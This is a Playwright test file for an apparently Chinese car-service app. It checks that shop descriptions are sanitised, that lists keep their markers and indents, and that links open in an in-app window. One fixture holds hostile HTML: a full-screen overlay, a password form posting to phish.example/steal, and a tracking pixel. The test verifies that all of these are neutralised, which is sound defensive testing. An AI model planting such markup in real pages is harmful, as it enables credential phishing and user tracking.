import type { Page } from '@playwright/test'
import { expect, test, win } from './fixtures'
import type { RunningService } from './service'

test.use({ localOnly: true })

const SHOP = '春城汽车保养中心'
// A description written to take over the app: a layer over everything, a form that sends a
// password elsewhere, a tracking picture, plus a picture and a link that may stay.
const MARKUP = `<p>本店简介</p>
<p style="position:fixed;inset:0;z-index:2147483647;background:#f00">盖住整个应用</p>
<div class="screen-host__window">整页遮罩</div>
<form action="https://phish.example/steal"><input type="password" name="pwd"><button>登录</button></form>
<img src="http://tracker.example/pixel.gif"><img class="kept" src="https://cdn.example/shop.png">`

async function openShopWith(page: Page, service: RunningService, markup: string) {
  await service.store.run('UPDATE shops SET remark = ? WHERE name = ?', [markup, SHOP])
  await page.goto(service.url)
  await win(page, 'home').locator('.home-service', { hasText: '维修保养' }).click()
  await page.locator('.shop-row', { hasText: SHOP }).click()
  const shop = win(page, 'shop')
  await expect(shop.locator('.rich-text')).not.toBeEmpty()
  return shop
}

test('a shop description stays in its box: it covers nothing, sends nothing, tracks nothing', async ({
  page,
  service,
}) => {
  const outside: string[] = []
  // The listener is attached before the page opens, so requests made during the first load are
  // recorded too.
  page.on('request', (request) => {
    if (!request.url().startsWith(service.url)) outside.push(request.url())
  })
  const shop = await openShopWith(page, service, MARKUP)
  const text = shop.locator('.rich-text')
  await expect(text).toContainText('本店简介')

  await expect(text.locator('form, input, button, [style]')).toHaveCount(0)
  await expect(text.locator('img')).toHaveCount(1)
  await expect(text.locator('img.kept')).toHaveAttribute('src', 'https://cdn.example/shop.png')
  // Whatever the markup asks for, its layers lie inside the text's own box.
  const escaped = await text.evaluate((box) => {
    const outer = box.getBoundingClientRect()
    return [...box.querySelectorAll('*')].filter((element) => {
      const inner = element.getBoundingClientRect()
      // One pixel of tolerance absorbs rounding: in a box ending at 500, an element ending at 501
      // passes and one ending at 502 counts as escaped.
      return inner.top < outer.top - 1 || inner.bottom > outer.bottom + 1
    }).length
  })
  expect(escaped).toBe(0)
  const back = shop.locator('.app-header__back')
  // If a layer lay over the header, the topmost element at the button's middle would be that layer
  // and not the button.
  const hit = await back.evaluate((button) => {
    const { x, y, width, height } = button.getBoundingClientRect()
    return button.contains(document.elementFromPoint(x + width / 2, y + height / 2))
  })
  expect(hit).toBe(true)
  // The kept picture may put cdn.example on this list, so only the tracker's host is looked for.
  expect(outside.filter((url) => url.includes('tracker.example'))).toEqual([])
  await back.click()
  await expect(shop).toHaveCount(0)
})

test('a link in a description opens in the outside-page window, and back returns', async ({
  page,
  service,
}) => {
  const shop = await openShopWith(page, service, '<p>详见<a href="/admin/site/down">下载页</a></p>')
  await shop.locator('.rich-text').getByText('下载页').click()
  const web = win(page, 'externalWeb')
  // The link's path starts at the root, while service.url already ends in "/", so the path is
  // joined here without its slash.
  await expect(web.locator('iframe')).toHaveAttribute('src', `${service.url}admin/site/down`)
  await expect(page.frameLocator('[data-window="externalWeb"] iframe').locator('h1')).toHaveText(
    'Velkoro',
  )
  await web.locator('.app-header__back').click()
  await expect(web).toHaveCount(0)
  await expect(shop).toBeVisible()
})

test('numbered and bulleted lists in a description keep their markers and indents', async ({
  page,
  service,
}) => {
  const shop = await openShopWith(
    page,
    service,
    '<p>洗车流程：</p><ol><li>预约</li><li>到店</li></ol><ul><li>免费停车</li></ul>',
  )
  const text = shop.locator('.rich-text')
  const looks = await text.locator('li').evaluateAll((items) =>
    items.map((li) => {
      const list = li.parentElement!
      return [
        getComputedStyle(li).display,
        getComputedStyle(list).listStyleType,
        li.getBoundingClientRect().left - list.getBoundingClientRect().left,
      ]
    }),
  )
  expect(looks.map(([display, marker]) => [display, marker])).toEqual([
    ['list-item', 'decimal'],
    ['list-item', 'decimal'],
    ['list-item', 'disc'],
  ])
  // Each item stands in from the box by its marker's room, while a paragraph starts at its edge.
  // Both are read in one step, as the window may still be sliding in.
  const paragraphIndent = await text.evaluate(
    (el) => el.querySelector('p')!.getBoundingClientRect().left - el.getBoundingClientRect().left,
  )
  for (const [, , indent] of looks) expect(indent as number).toBeGreaterThan(16)
  expect(paragraphIndent).toBe(0)
})
